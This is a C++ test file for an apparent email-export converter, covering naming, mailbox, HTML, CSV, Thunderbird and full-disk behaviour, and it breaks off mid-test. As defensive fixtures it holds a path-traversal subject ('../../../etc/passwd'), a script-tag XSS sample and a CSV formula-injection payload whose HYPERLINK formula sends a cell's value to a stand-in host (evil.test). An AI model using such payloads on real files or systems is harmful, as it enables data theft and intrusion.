// The converter program (bin/orrivel.exe) run as a child process, fed with
// the driver's own protocol lines.
#include <gtest/gtest.h>

#include <cstdio>
#include <filesystem>
#include <fstream>
#include <nlohmann/json.hpp>
#include <set>
#include <sstream>

#include "export/export_fixtures.h"
#include "imap_service/mime/mime_parts.h"
#include "support/dovecot.h"
#include "support/http_standin.h"
#include "support/process.h"
#include "support/small_disk.h"
#include "transfer/export_driver.h"

namespace vo::test {
namespace {

namespace fs = std::filesystem;

// Used by most tests for its awkward parts: the slash in the subject cannot stay in a file name,
// and the two body lines beginning "From " and ">From " need quoting in a mailbox file.
const std::string kHello =
    "From: Alice Example <alice@a.test>\r\nTo: bob@b.test\r\nSubject: Hello / World\r\n"
    "Date: Fri, 05 Jan 2024 09:30:00 +0000\r\nMessage-ID: <1@a.test>\r\n\r\nFrom the start\r\n>From quoted\r\n";
// Has an HTML body and no plain text part, a subject with quotes and a comma, no To header, and a
// date one hour ahead of UTC. The format tests rely on each of these.
const std::string kHtml =
    "From: carol@c.test\r\nSubject: \"Report\", final\r\nDate: Sat, 06 Jan 2024 10:00:00 +0100\r\n"
    "Content-Type: text/html; charset=utf-8\r\n\r\n<p>Hi<script>alert(1)</script></p>\r\n";
// Without Subject and Date headers the names fall back to "No Subject" and "undated".
const std::string kNoSubject = "From: dave@d.test\r\n\r\nno subject here\r\n";

// One message to convert. Without a delimiter the folder name counts as a single level, whatever
// separators it seems to hold.
struct Item {
  std::string folder, raw;
  std::optional<char> delimiter = std::nullopt;
};

// Every regular file below `root`, as paths relative to it.
std::set<std::string> files_below(const fs::path& root) {
  // A set, because directory iteration has no fixed order. Directories are left out, so an empty
  // one goes unnoticed by the tests that compare this result.
  std::set<std::string> out;
  for (const auto& e : fs::recursive_directory_iterator(root))
    if (e.is_regular_file()) out.insert(fs::relative(e.path(), root).string());
  return out;
}

// The last "saved" count the converter reported (0 when none).
std::uint64_t last_saved(const std::string& out) {
  std::uint64_t count = 0;
  std::istringstream lines(out);
  for (std::string line; std::getline(lines, line);) {
    // With exceptions turned off, a line that is not JSON yields a discarded value, which fails
    // the is_object check below and is passed over.
    auto j = nlohmann::json::parse(line, nullptr, false);
    // Counts are running totals, so a later one replaces the earlier one instead of being added to
    // it.
    if (j.is_object() && j.value("status", "") == "saved") count = j["count"].get<std::uint64_t>();
  }
  return count;
}

// Writes the whole conversation in advance (the init line, one convert line per item, the done
// line) and feeds it to the converter in one go. The items keep their order, which decides
// numbering and when files are finished.
ProcessResult convert(const std::string& format, const fs::path& out, const std::vector<Item>& items,
                      FilterSettings options = {}) {
  // The options are taken by value, so filling in the default naming here does not touch the
  // caller's settings.
  if (options.naming_convention.empty()) options.naming_convention = "Original";
  std::string input = init_line(format, out.string(), options);
  for (const auto& i : items) input += convert_line(i.raw, i.folder, i.delimiter);
  input += kDoneLine;
  return run_process({bin_path("orrivel.exe")}, input);
}

TEST(Converter, EmlFilesHoldTheMessagesUnderEachNamingConvention) {
  struct Case {
    std::string naming;
    std::set<std::string> files;
  } cases[] = {
      {"Original", {"INBOX/Hello _ World.eml", "INBOX/No Subject.eml", "Sent/Hello _ World.eml"}},
      {"Subject_Date",
       {"INBOX/Hello _ World_2024-01-05.eml", "INBOX/No Subject_undated.eml", "Sent/Hello _ World_2024-01-05.eml"}},
      {"From_Subject_Date",
       {"INBOX/Alice Example_Hello _ World_2024-01-05.eml", "INBOX/dave@d.test_No Subject_undated.eml",
        "Sent/Alice Example_Hello _ World_2024-01-05.eml"}},
      {"Date_Subject",
       {"INBOX/2024-01-05_Hello _ World.eml", "INBOX/undated_No Subject.eml", "Sent/2024-01-05_Hello _ World.eml"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.naming);
    TempDir out;
    FilterSettings options;
    options.naming_convention = c.naming;
    // The same message goes to INBOX and to Sent under the same file name: names need to be unique
    // only within a folder, so neither copy gets a number.
    auto r = convert("eml", out.path(), {{"INBOX", kHello}, {"INBOX", kNoSubject}, {"Sent", kHello}}, options);
    EXPECT_EQ(r.exit_code, 0) << r.err;
    // One file per message, each in place as soon as it is written.
    EXPECT_EQ(r.out, "{\"status\":\"ready\"}\n{\"status\":\"saved\",\"count\":1}\n"
                     "{\"status\":\"saved\",\"count\":2}\n{\"status\":\"saved\",\"count\":3}\n");
    fs::path root = out.path() / "Migration_Export";
    EXPECT_EQ(files_below(root), c.files);
    // An eml file is the raw message byte for byte, with its CRLF line ends and without mailbox
    // quoting.
    for (const auto& f : c.files) EXPECT_EQ(read_file(root / f), f.find("No Subject") != std::string::npos ? kNoSubject : kHello);
  }
}

// Names come from mail and server data, so separators and leading dots must not steer a path. A
// name that is already taken, by an earlier export or by another folder that cleans up to the same
// name, gets a number in brackets.
TEST(Converter, NamesStayInsideTheOutputFolderAndNeverReplaceFiles) {
  TempDir out, outside;
  fs::path root = out.path() / "Migration_Export";
  fs::create_directories(root / "INBOX");
  std::ofstream(root / "INBOX" / "Hello _ World.eml") << "earlier export";
  // A link where a folder directory would go is not followed.
  fs::create_directory_symlink(outside.path(), root / "Sent");
  // The slashes become underscores and the leading dots go, which leaves "_.._.._etc_passwd" as a
  // plain file name.
  std::string escaping = "Subject: ../../../etc/passwd\r\n\r\nx\r\n";
  // The pairs are chosen to collide: "a/b" and "a_b" both come out as "a_b", so the second becomes
  // "a_b (2)". Likewise "../.." and the name of a tab and two dots both come out as "_", and the
  // later one becomes "_ (2)".
  auto r = convert("eml", out.path(),
                   {{"INBOX", kHello}, {"INBOX", kHello}, {"../..", escaping}, {"Sent", kHello}, {"a/b", kHello},
                    {"a_b", kHello}, {"\t..", escaping}});
  EXPECT_EQ(r.exit_code, 0) << r.out;
  EXPECT_EQ(read_file(root / "INBOX" / "Hello _ World.eml"), "earlier export");
  // The link itself stays where it is. The Sent mail goes to "Sent (2)", so the directory the link
  // points to receives nothing.
  EXPECT_TRUE(fs::is_empty(outside.path()));
  EXPECT_EQ(files_below(root), (std::set<std::string>{
                                   "INBOX/Hello _ World.eml", "INBOX/Hello _ World (2).eml",
                                   "INBOX/Hello _ World (3).eml", "_/_.._.._etc_passwd.eml",
                                   "Sent (2)/Hello _ World.eml", "a_b/Hello _ World.eml",
                                   "a_b (2)/Hello _ World.eml", "_ (2)/_.._.._etc_passwd.eml"}));
}

TEST(Converter, MboxQuotesFromLinesSplitsAndCombines) {
  TempDir out;
  FilterSettings split;
  split.split_pst_mbox = true;
  // Written to a mailbox, kHello takes 206 bytes: 171 of its own, 32 for the separator line, 2 for
  // quoting and 1 for the closing line feed. Two would need 412, which is over the limit, so each
  // one starts a new part.
  split.split_size_bytes = 400;  // room for one message per part
  // Sent comes between the INBOX messages, so the part number has to carry on when the converter
  // returns to INBOX: the last message lands in part 3.
  auto r = convert("mbox", out.path(), {{"INBOX", kHello}, {"INBOX", kHello}, {"Sent", kHtml}, {"INBOX", kHello}},
                   split);
  EXPECT_EQ(r.exit_code, 0) << r.out;
  fs::path root = out.path() / "Migration_Export";
  EXPECT_EQ(files_below(root),
            (std::set<std::string>{"INBOX.mbox", "INBOX_part2.mbox", "INBOX_part3.mbox", "Sent.mbox"}));
  std::string first = read_file(root / "INBOX.mbox");
  EXPECT_EQ(first.rfind("From - Fri Jan  5 09:30:00 2024\nFrom: Alice", 0), 0u) << first;
  // A line that is already quoted gets one more ">", so a reader that removes one level gets the
  // original text back. The bare line feed after the last CRLF is the blank line that ends the
  // entry.
  EXPECT_NE(first.find("\r\n>From the start\r\n>>From quoted\r\n\n"), std::string::npos) << first;

  TempDir combined_out;
  FilterSettings combined;
  combined.combine_into_single_file = true;
  r = convert("mbox", combined_out.path(), {{"INBOX", kHello}, {"Sent", kHtml}}, combined);
  EXPECT_EQ(r.exit_code, 0);
  std::string all = read_file(combined_out.path() / "Migration_Export" / "Migration_Export.mbox");
  EXPECT_NE(all.find("Subject: Hello / World"), std::string::npos);
  // The separator line gives the time in UTC: 10:00 at +0100 becomes 09:00. The day is padded with
  // a space to two places, as in the C library's asctime.
  EXPECT_NE(all.find("\nFrom - Sat Jan  6 09:00:00 2024\n"), std::string::npos);
}

// Feeds the same two messages through the formats meant for reading. Each format gets its own
// output folder, so no name from one run can push another into numbering.
TEST(Converter, ReadableFormats) {
  TempDir out;
  std::vector<Item> items = {{"INBOX", kHello}, {"INBOX", kHtml}};
  ASSERT_EQ(convert("html", out.path() / "html", items).exit_code, 0);
  std::string html = read_file(out.path() / "html" / "Migration_Export" / "INBOX" / "_Report_, final.html");
  // The mail's HTML is escaped into the srcdoc attribute of a sandboxed frame, with the content
  // policy placed ahead of it. That is why the next checks look for the escaped tags and want no
  // plain script tag in the outer page.
  EXPECT_NE(html.find("<iframe sandbox srcdoc=\"&lt;meta http-equiv=&quot;Content-Security-Policy&quot;"), std::string::npos)
      << html;
  EXPECT_NE(html.find("&lt;p&gt;Hi&lt;script&gt;"), std::string::npos) << html;
  EXPECT_EQ(html.find("<script>"), std::string::npos);

  ASSERT_EQ(convert("txt", out.path() / "txt", items).exit_code, 0);
  // With no plain text part, the text is made from the HTML by dropping the tags. What stood
  // inside the script element stays as text, hence "Hialert(1)". The header lines end in a line
  // feed, while the body keeps its own CRLF.
  EXPECT_EQ(read_file(out.path() / "txt" / "Migration_Export" / "INBOX" / "_Report_, final.txt"),
            "From: carol@c.test\nSubject: \"Report\", final\nDate: Sat, 06 Jan 2024 10:00:00 +0100\nFolder: INBOX\n\n"
            "Hialert(1)\r\n");

  FilterSettings combined;
  combined.combine_into_single_file = true;
  ASSERT_EQ(convert("json", out.path() / "json", items, combined).exit_code, 0);
  auto doc = nlohmann::json::parse(read_file(out.path() / "json" / "Migration_Export" / "Migration_Export.json"));
  ASSERT_EQ(doc.size(), 2u);
  EXPECT_EQ(doc[0]["subject"], "Hello / World");
  EXPECT_EQ(doc[0]["message_id"], "<1@a.test>");
  // JSON reports the body as the mail holds it: no plain text part gives null, not text derived
  // from the HTML as in the txt format.
  EXPECT_EQ(doc[1]["body_text"], nullptr);

  ASSERT_EQ(convert("csv", out.path() / "csv", items).exit_code, 0);
  // A cell is quoted only when it needs it, as the dates do for their comma, and quotes inside are
  // doubled. A missing To leaves an empty cell, and the size is that of the raw message.
  EXPECT_EQ(read_file(out.path() / "csv" / "Migration_Export" / "INBOX.csv"),
            "Folder,Date,From,To,Subject,Attachments,Size\r\n"
            "INBOX,\"Fri, 05 Jan 2024 09:30:00 +0000\",Alice Example <alice@a.test>,bob@b.test,Hello / World,," +
                std::to_string(kHello.size()) +
                "\r\n"
                "INBOX,\"Sat, 06 Jan 2024 10:00:00 +0100\",carol@c.test,,\"\"\"Report\"\", final\",," +
                std::to_string(kHtml.size()) + "\r\n");

  ASSERT_EQ(convert("emlx", out.path() / "emlx", {{"INBOX", kHello}}).exit_code, 0);
  std::string emlx = read_file(out.path() / "emlx" / "Migration_Export" / "INBOX" / "Hello _ World.emlx");
  // An emlx file begins with the message's length in bytes on a line of its own, here 171, then
  // the message unchanged, then an XML property list.
  EXPECT_EQ(emlx.rfind(std::to_string(kHello.size()) + "\n" + kHello + "<?xml", 0), 0u);
}

// Chromium opens `file` as a user would, headless, until the page is idle.
// Empty when there is no Chromium.
std::optional<ProcessResult> open_in_chromium(const fs::path& file) {
  const char* chromium = "/usr/bin/chromium";
  if (!fs::exists(chromium)) return std::nullopt;
  // A new profile for each call, so nothing cached while one page was open can spare the next page
  // a request.
  TempDir profile;
  // The time budget is virtual milliseconds, which pass quickly while the page is idle. The
  // finished DOM goes to standard output, where the caller can search it.
  return run_process({chromium, "--headless", "--no-sandbox", "--disable-gpu", "--no-first-run",
                      "--user-data-dir=" + profile.path().string(), "--virtual-time-budget=3000", "--dump-dom",
                      "file://" + file.string()});
}

// An exported page is opened later, in any browser: a mail's remote
// references (tracking pixels, style sheets, fonts, frames) must not reach
// the network, in a page of its own or in a combined file.
TEST(Converter, HtmlPagesLoadNothingRemote) {
  HttpStandin remote;
  const std::string r = remote.base_url();
  // Covers different ways for HTML to pull something in: style sheet, import, font, CSS
  // background, image, source set, table background, poster, frame, object, embed and SVG image.
  // The data: image at the end carries its own bytes and needs no network.
  const std::string body =
      "<html><head><link rel=\"stylesheet\" href=\"" + r + "/sheet.css\"><style>@import url(" + r +
      "/import.css); @font-face{font-family:x;src:url(" + r + "/font.woff)} p{font-family:x;background:url(" + r +
      "/bg.png)}</style></head><body><p style=\"color:red\">Tracked</p><img src=\"" + r +
      "/pixel.gif?u=alice\"><img srcset=\"" + r + "/set.png 1x\"><table background=\"" + r +
      "/table.png\"><tr><td>x</td></tr></table><video poster=\"" + r + "/poster.png\"></video><iframe src=\"" + r +
      "/frame.html\"></iframe><object data=\"" + r + "/object.swf\"></object><embed src=\"" + r +
      "/embed.swf\"><svg><image href=\"" + r + "/svg.png\"/></svg>"
      "<img src=\"data:image/gif;base64,R0lGODlhAQABAAAAACw=\"></body></html>";
  const std::string mail = "From: t@t.test\r\nSubject: Tracked\r\nContent-Type: text/html; charset=utf-8\r\n\r\n" +
                           body + "\r\n";

  // The same references on a page without the policy reach the stand-in:
  // the browser really loads what it is given.
  TempDir out;
  const fs::path bare = out.path() / "bare.html";
  std::ofstream(bare) << body;
  auto control = open_in_chromium(bare);
  if (!control) GTEST_SKIP() << "no Chromium";
  ASSERT_FALSE(remote.requests().empty()) << control->err;
  // The control page's requests must be forgotten here, or they would count against the exported
  // pages.
  remote.clear();

  FilterSettings combined;
  combined.combine_into_single_file = true;
  ASSERT_EQ(convert("html", out.path() / "one", {{"INBOX", mail}}).exit_code, 0);
  ASSERT_EQ(convert("html", out.path() / "all", {{"INBOX", mail}, {"INBOX", kHtml}}, combined).exit_code, 0);
  for (const fs::path& page : {out.path() / "one" / "Migration_Export" / "INBOX" / "Tracked.html",
                               out.path() / "all" / "Migration_Export" / "Migration_Export.html"}) {
    ASSERT_TRUE(fs::exists(page)) << page;
    auto opened = open_in_chromium(page);
    ASSERT_TRUE(opened);
    // Shows that the page really opened with the mail's frame in it; a page that failed to load
    // would also make no requests and pass the next check.
    EXPECT_NE(opened->out.find("<iframe sandbox"), std::string::npos) << opened->out;
    EXPECT_EQ(remote.targets(), std::vector<std::string>{}) << page;
    remote.clear();
  }
}

// Spreadsheets evaluate a cell that begins like a formula; such cells are
// written as text.
TEST(Converter, CsvCellsNeverStartAFormula) {
  // Each cell begins with one of "=", "+", "-" or "@", including the attachment's file name, which
  // also ends up in a cell.
  const std::string formulas =
      "From: @SUM(1+1) <x@a.test>\r\nTo: -2+3\r\n"
      "Subject: =HYPERLINK(\"http://evil.test/?\"&A1,\"click\")\r\n"
      "Date: +1\r\nContent-Type: multipart/mixed; boundary=\"m\"\r\n\r\n"
      "--m\r\nContent-Type: application/pdf\r\nContent-Disposition: attachment; filename=\"=cmd.pdf\"\r\n\r\nx\r\n"
      "--m--\r\n";
  // The "=" and "-" inside this subject are not at the start of the cell, so it must come out
  // unchanged, while the From cell gets its mark.
  const std::string tab = "From: =1\r\nSubject: a=b -c\r\n\r\nx\r\n";
  TempDir out;
  ASSERT_EQ(convert("csv", out.path(), {{"=Folder", formulas}, {"=Folder", tab}, {"\tTabbed", tab}}).exit_code, 0);
  // The mark is an apostrophe in front of the text, inside the quotes where the cell is quoted.
  // The file's own name is no cell, so "=Folder.csv" keeps its first character.
  EXPECT_EQ(read_file(out.path() / "Migration_Export" / "=Folder.csv"),
            "Folder,Date,From,To,Subject,Attachments,Size\r\n"
            "'=Folder,'+1,'@SUM(1+1) <x@a.test>,'-2+3,\"'=HYPERLINK(\"\"http://evil.test/?\"\"&A1,\"\"click\"\")\","
            "'=cmd.pdf," + std::to_string(formulas.size()) + "\r\n"
            "'=Folder,,'=1,,a=b -c,," + std::to_string(tab.size()) + "\r\n");
  // A tab at the start also counts as the beginning of a formula. In the cell it stays behind the
  // apostrophe; in the file name it is replaced by an underscore.
  EXPECT_EQ(read_file(out.path() / "Migration_Export" / "_Tabbed.csv"),
            "Folder,Date,From,To,Subject,Attachments,Size\r\n'\tTabbed,,'=1,,a=b -c,," + std::to_string(tab.size()) + "\r\n");
}

TEST(Converter, ThunderbirdGetsOneMailboxPerFolder) {
  TempDir local_folders;
  auto r = convert("thunderbird", local_folders.path(), {{"INBOX", kHello}, {"Work/2024", kHtml}, {"INBOX", kHello}});
  EXPECT_EQ(r.exit_code, 0) << r.out;
  // Thunderbird keeps a folder's mail in a file without extension and its subfolders in a
  // directory of the same name plus ".sbd". That is why Migration_Export appears twice, as a file
  // and as a directory.
  EXPECT_EQ(files_below(local_folders.path()),
            (std::set<std::string>{"Migration_Export", "Migration_Export.sbd/INBOX", "Migration_Export.sbd/Work_2024"}));
  // INBOX comes back after another folder was written, and its second message must be added to the
  // same mailbox, not put in a numbered one.
  std::string inbox = read_file(local_folders.path() / "Migration_Export.sbd" / "INBOX");
  EXPECT_EQ(inbox.find("From - Fri Jan  5"), 0u);
  EXPECT_NE(inbox.find("\n\nFrom - Fri Jan  5"), std::string::npos) << "both messages, one after the other";
}

// IMAP folder names are modified UTF-7 with the server's delimiter between
// levels: on disk they are decoded and nested, in every layout with
// folders. Names without a delimiter stay one level.
TEST(Converter, FolderNamesAreDecodedAndNestedByTheServersDelimiter) {
  const std::vector<Item> items = {
      {"Deep.L2.L3", kHello, '.'},        // before its parents: they are made on the way
      {"Gr&APwA3w-e", kHello, '.'},       // "Grüße"
      {"Deep", kHello, '.'},              // a parent with mail of its own
      {"A&-B.Entw&APw-rfe", kHello, '.'},  // "A&B" / "Entwürfe"
      {"R&D-Team", kHello, '.'},          // not modified UTF-7: taken as written
      {"x/y", kHello},                    // no delimiter known: one level
  };
  // The literal is split before the "e" because a hex escape takes in every hex digit that
  // follows: "\x9Fe" would be read as one character too large for a char.
  const std::string gruesse = "Gr\xC3\xBC\xC3\x9F" "e", entwuerfe = "Entw\xC3\xBCrfe";
  {
    TempDir out;
    ASSERT_EQ(convert("eml", out.path(), items).exit_code, 0);
    EXPECT_EQ(files_below(out.path() / "Migration_Export"),
              (std::set<std::string>{"Deep/L2/L3/Hello _ World.eml", gruesse + "/Hello _ World.eml",
                                     "Deep/Hello _ World.eml", "A&B/" + entwuerfe + "/Hello _ World.eml",
                                     "R&D-Team/Hello _ World.eml", "x_y/Hello _ World.eml"}));
  }
  {
    TempDir out;
    // The last level becomes the file and the levels above it directories, so "Deep.mbox" stands
    // beside the directory "Deep" without a clash.
    ASSERT_EQ(convert("mbox", out.path(), items).exit_code, 0);
    EXPECT_EQ(files_below(out.path() / "Migration_Export"),
              (std::set<std::string>{"Deep/L2/L3.mbox", gruesse + ".mbox", "Deep.mbox", "A&B/" + entwuerfe + ".mbox",
                                     "R&D-Team.mbox", "x_y.mbox"}));
  }
  {
    TempDir profile;
    // Returns to the deepest folder after the others are done, so its mailbox has to be found
    // again and extended.
    std::vector<Item> twice = items;
    twice.push_back({"Deep.L2.L3", kHello, '.'});
    ASSERT_EQ(convert("thunderbird", profile.path(), twice).exit_code, 0);
    EXPECT_EQ(files_below(profile.path()),
              (std::set<std::string>{"Migration_Export", "Migration_Export.sbd/Deep", "Migration_Export.sbd/Deep.sbd/L2",
                                     "Migration_Export.sbd/Deep.sbd/L2.sbd/L3", "Migration_Export.sbd/" + gruesse,
                                     "Migration_Export.sbd/A&B", "Migration_Export.sbd/A&B.sbd/" + entwuerfe,
                                     "Migration_Export.sbd/R&D-Team", "Migration_Export.sbd/x_y"}));
    fs::path sbd = profile.path() / "Migration_Export.sbd";
    // Counts messages by their separator lines. The quoted "From the start" in the body has no
    // dash after "From" and so is not counted.
    const auto entries = [](const fs::path& mailbox) {
      std::string text = read_file(mailbox);
      std::size_t n = 0;
      for (auto p = text.find("From - "); p != std::string::npos; p = text.find("From - ", p + 1)) ++n;
      return n;
    };
    EXPECT_EQ(entries(sbd / "Deep"), 1u) << "the parent made empty first holds its own mail";
    // L2 never received mail. Its empty file is there so that Thunderbird has a mailbox to go with
    // the directory holding L3.
    EXPECT_EQ(entries(sbd / "Deep.sbd" / "L2"), 0u);
    EXPECT_EQ(entries(sbd / "Deep.sbd" / "L2.sbd" / "L3"), 2u);
    EXPECT_EQ(entries(sbd / "A&B"), 0u);
  }
}

// From the server to the disk: the IMAP export passes each folder's
// hierarchy delimiter along, so a Dovecot whose separator is "." exports
// nested, decoded folders.
TEST(ConverterWithDriver, ServerFoldersArriveNestedAndDecoded) {
  // The separator is set before any mailbox exists, so "Work.Projects" below is created as two
  // levels.
  Dovecot server(DovecotOptions{.separator = '.'});
  server.create_mailbox("Work.Projects");
  server.create_mailbox("Gr&APwA3w-e");
  server.append("Work.Projects", kHello);
  server.append("Gr&APwA3w-e", kHtml);
  server.append("INBOX", kNoSubject);

  for (std::string format : {"eml", "thunderbird"}) {
    SCOPED_TRACE(format);
    DriverRig rig("{}");
    // Points the driver at the directory of the real converter, so both programs take part in the
    // export.
    rig.env.executable_dir = fs::path(bin_path("orrivel.exe")).parent_path();
    rig.request.account = server.account();
    rig.request.folders = {"INBOX", "Work.Projects", "Gr&APwA3w-e"};
    TempDir out;
    rig.request.output_path = out.path();
    auto run = rig.run(format);
    ASSERT_TRUE(run.answer.ok()) << run.answer.error_text();
    const std::string gruesse = "Gr\xC3\xBC\xC3\x9F" "e";
    if (format == "eml") {
      EXPECT_EQ(files_below(out.path()),
                (std::set<std::string>{"Migration_Export/INBOX/No Subject.eml",
                                       "Migration_Export/Work/Projects/Hello _ World.eml",
                                       "Migration_Export/" + gruesse + "/_Report_, final.eml"}));
    } else {
      // Work was neither requested nor given mail, yet it needs a mailbox file here as the parent
      // of Projects. In the eml layout it is merely a directory, which files_below does not list.
      EXPECT_EQ(files_below(out.path()),
                (std::set<std::string>{"Migration_Export", "Migration_Export.sbd/INBOX", "Migration_Export.sbd/Work",
                                       "Migration_Export.sbd/Work.sbd/Projects",
                                       "Migration_Export.sbd/" + gruesse}));
    }
  }
}

// The settings are checked before the ready line: a refusal is the
// converter's first and only answer.
TEST(Converter, RefusesFormatsItDoesNotWrite) {
  // One run per format. The message sent along must leave no trace: no file, no ready line and no
  // second error.
  for (std::string format : {"pst", "pdf", "msg", "png", "doc", "odt", "ott", "ics", "vcf"}) {
    TempDir out;
    auto r = convert(format, out.path(), {{"INBOX", kHello}});
    EXPECT_EQ(r.exit_code, 1);
    EXPECT_EQ(r.out, "{\"status\":\"error\",\"message\":\"This converter does not write the format " + format + "\"}\n");
    // Not even the Migration_Export directory may exist, so the format has to be checked before
    // anything is created.
    EXPECT_TRUE(fs::is_empty(out.path()));
  }
}

// Through the export driver: a refusal ends the export before the source
// side runs (no sign-in, no counting), and the answer is the converter's
// own text, not a broken pipe.
TEST(ConverterWithDriver, RefusalEndsTheExportBeforeTheSourceIsRead) {
  TempDir scratch;
  // A regular file in the place of a parent directory makes creating the folder fail for root too,
  // which a lack of permissions would not.
  std::ofstream(scratch.path() / "a-file") << "x";
  struct Case {
    std::string format, output, answer;
  } cases[] = {
      {"pst", scratch.path() / "out", "Sidecar failed to start: This converter does not write the format pst"},
      {"mbx", scratch.path() / "out", "Sidecar failed to start: Unknown export format: mbx"},
      {"eml", scratch.path() / "a-file" / "out",
       "Sidecar failed to start: Cannot create the output folder " + (scratch.path() / "a-file" / "out").string() +
           ": Not a directory"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.format);
    bool engine_ran = false;
    DriverRig rig("{}", [&](const ImapClient&, const std::vector<std::string>&, const FilterSettings&,
                            MigrationManager&, SyncRecorder*, const ItemSink&) -> Result<void> {
      engine_ran = true;
      return success();
    });
    rig.env.executable_dir = fs::path(bin_path("orrivel.exe")).parent_path();
    rig.request.output_path = c.output;
    auto run = rig.run(c.format);
    // Putting "ok" in place of an error text lets one comparison cover both outcomes and shows an
    // unexpected success in the failure message.
    EXPECT_EQ(run.answer.ok() ? "ok" : run.answer.error_text(), c.answer);
    EXPECT_FALSE(engine_ran);
    // A refused export must also clear the running state, not only return its error.
    EXPECT_FALSE(run.progress.is_running);
  }
}

// A converter that reports an error and then ends the export (it exits, so
// the next line cannot be written; or it exits with 1 at the end) makes the
// export answer with what it said.
TEST(ConverterWithDriver, TheAnswerCarriesTheConvertersErrorText) {
  // Makes a source side that delivers the given number of large messages and stops at the first
  // delivery that fails, passing that error back to the driver.
  const auto engine = [](int items) {
    return [items](const ImapClient&, const std::vector<std::string>&, const FilterSettings&, MigrationManager&,
                   SyncRecorder*, const ItemSink& deliver) -> Result<void> {
      for (int i = 1; i <= items; ++i)
        if (auto r = deliver(i, items, "INBOX", kHello + std::string(20000, 'x')); !r) return r;
      return success();
    };
  };
  {  // the converter gives up in the middle: the pipe breaks
    // The scripted converter reports its error at the second item and exits. The 200 messages come
    // to about 4 MB, far more than a pipe holds, so a later write is bound to fail, and the driver
    // must answer with the reported text instead of that write error.
    DriverRig rig(R"({"items":{"2":[{"out":"{\"status\":\"error\",\"message\":\"disk on fire\"}"},{"exit":1}]}})",
                  engine(200));
    auto run = rig.run();
    EXPECT_EQ(run.answer.ok() ? "ok" : run.answer.error_text(), "disk on fire");
  }
  {  // the real converter cannot write one message and fails at the end
    TempDir scratch;
    // Builds a path close to Linux's limit of 4096 bytes, which includes the terminating zero.
    // From 3950 characters on, the second message's folder and file add 146 and reach at least
    // 4096, too many; INBOX and its file add only 41.
    fs::path out = scratch.path() / std::string(200, 'd');
    while (out.string().size() < 3950) out /= std::string(200, 'd');
    DriverRig rig("{}", [&](const ImapClient&, const std::vector<std::string>&, const FilterSettings&,
                            MigrationManager&, SyncRecorder*, const ItemSink& deliver) -> Result<void> {
      if (auto r = deliver(1, 2, "INBOX", kHello); !r) return r;
      // At 110 letters the name is well within the 255 bytes allowed for one path component, so it
      // is the length of the whole path that fails.
      return deliver(2, 2, std::string(110, 'f'), kHello);  // its folder's path is too long
    });
    rig.env.executable_dir = fs::path(bin_path("orrivel.exe")).parent_path();
    rig.request.output_path = out;
    auto run = rig.run("eml");
    ASSERT_FALSE(run.answer.ok());
    // An error after the ready line comes without the "Sidecar failed to start" prefix. Only the
    // start and end of the text are compared, which leaves the rest of the long path open.
    EXPECT_EQ(run.answer.error_text().rfind("Cannot write " + out.string(), 0), 0u) << run.answer.error_text();
    EXPECT_TRUE(run.answer.error_text().ends_with(": File name too long")) << run.answer.error_text();
    // The failure of the second message must not undo the first, which is already in place.
    EXPECT_TRUE(fs::exists(out / "Migration_Export" / "INBOX" / "Hello _ World.eml"));
  }
}

// A damaged message is reported and passed over, and the next one is still written. The failure is
// remembered, though, and turns the exit code into 1.
TEST(Converter, ReportsDamagedInputAndFailsAtTheEnd) {
  TempDir out;
  std::string input = init_line("eml", out.path().string(), FilterSettings{}) +
                      R"({"action":"convert","emlBase64":"@@@=","folder":"INBOX"})" "\n" +
                      convert_line(kHello, "INBOX");  // no done line: the end of input ends the export
  auto r = run_process({bin_path("orrivel.exe")}, input);
  EXPECT_EQ(r.exit_code, 1);
  // No saved line follows the error, although the good message after it is on the disk, as the
  // next check shows.
  EXPECT_EQ(r.out, "{\"status\":\"ready\"}\n"
                   "{\"status\":\"error\",\"message\":\"A message arrived in damaged form (invalid base64)\"}\n");
  EXPECT_EQ(files_below(out.path()), (std::set<std::string>{"Migration_Export/INBOX/Hello _ World.eml"}));
}

// Files are written nameless and put in place whole; once a write fails
// (here a full disk) nothing more is written, and what is in place is what
// the converter reports saved.
TEST(Converter, AFullDiskLeavesNoEmptyOrCutFileAndReportsWhatIsSaved) {
  std::vector<Item> items;
  // Each message is 6017 bytes and so takes two 4 KiB blocks, 8192 bytes. The body letter differs
  // from one message to the next, so mixed-up contents would be noticed.
  for (int i = 0; i < 6; ++i)
    items.push_back({"INBOX", "Subject: m" + std::to_string(i) + "\r\n\r\n" + std::string(6000, 'a' + i) + "\r\n"});
  items.push_back({"INBOX", "Subject: tiny\r\n\r\nx\r\n"});  // would fit in what is left
  for (const std::string format : {"eml", "mbox", "json"}) {
    SCOPED_TRACE(format);
    SmallDisk disk(256 * 1024);
    if (!disk.mounted()) GTEST_SKIP() << disk.why();
    // Made before the disk is filled, so that the folders do not use up the space measured out for
    // messages.
    fs::create_directories(disk.path() / "out" / "Migration_Export" / "INBOX");
    // Three pages of 8 KiB for three messages, then half a page.
    disk.fill_leaving(3 * 8192 + 4096);
    FilterSettings options;
    options.combine_into_single_file = format == "json";
    auto r = convert(format, disk.path() / "out", items, options);
    EXPECT_EQ(r.exit_code, 1) << r.out;
    EXPECT_NE(r.out.find("No space left on device"), std::string::npos) << r.out;

    std::set<std::string> files;
    for (const auto& e : fs::recursive_directory_iterator(disk.path() / "out")) {
      if (!e.is_regular_file()) continue;
      // A leading dot marks a temporary name, so none may be left after the failure.
      EXPECT_NE(e.path().filename().string().front(), '.') << "a temporary file was left: " << e.path();
      files.insert(fs::relative(e.path(), disk.path() / "out" / "Migration_Export").string());
    }
    const std::uint64_t saved = last_saved(r.out);
    if (format == "eml") {
      EXPECT_EQ(saved, 3u) << r.out;
      EXPECT_EQ(files, (std::set<std::string>{"INBOX/m0.eml", "INBOX/m1.eml", "INBOX/m2.eml"}));
      for (int i = 0; i < 3; ++i) {
        const std::string name = "INBOX/m" + std::to_string(i) + ".eml";
        EXPECT_EQ(read_file(disk.path() / "out" / "Migration_Export" / name), items[static_cast<std::size_t>(i)].raw);
      }
      continue;
    }
    if (format == "json") {
      // One document for all, finished after the last message that fit.
      ASSERT_EQ(files, (std::set<std::string>{"Migration_Export.json"}));
      auto doc = nlohmann::json::parse(read_file(disk.path() / "out" / "Migration_Export" / "Migration_Export.json"),
                                       nullptr, false);
      // Parses to an array only if the closing bracket was written, so the converter must have
      // kept room to finish the document.
      ASSERT_TRUE(doc.is_array());
      EXPECT_EQ(doc.size(), saved);
      // How many messages fit depends on how the format stores them, so only the bounds are fixed:
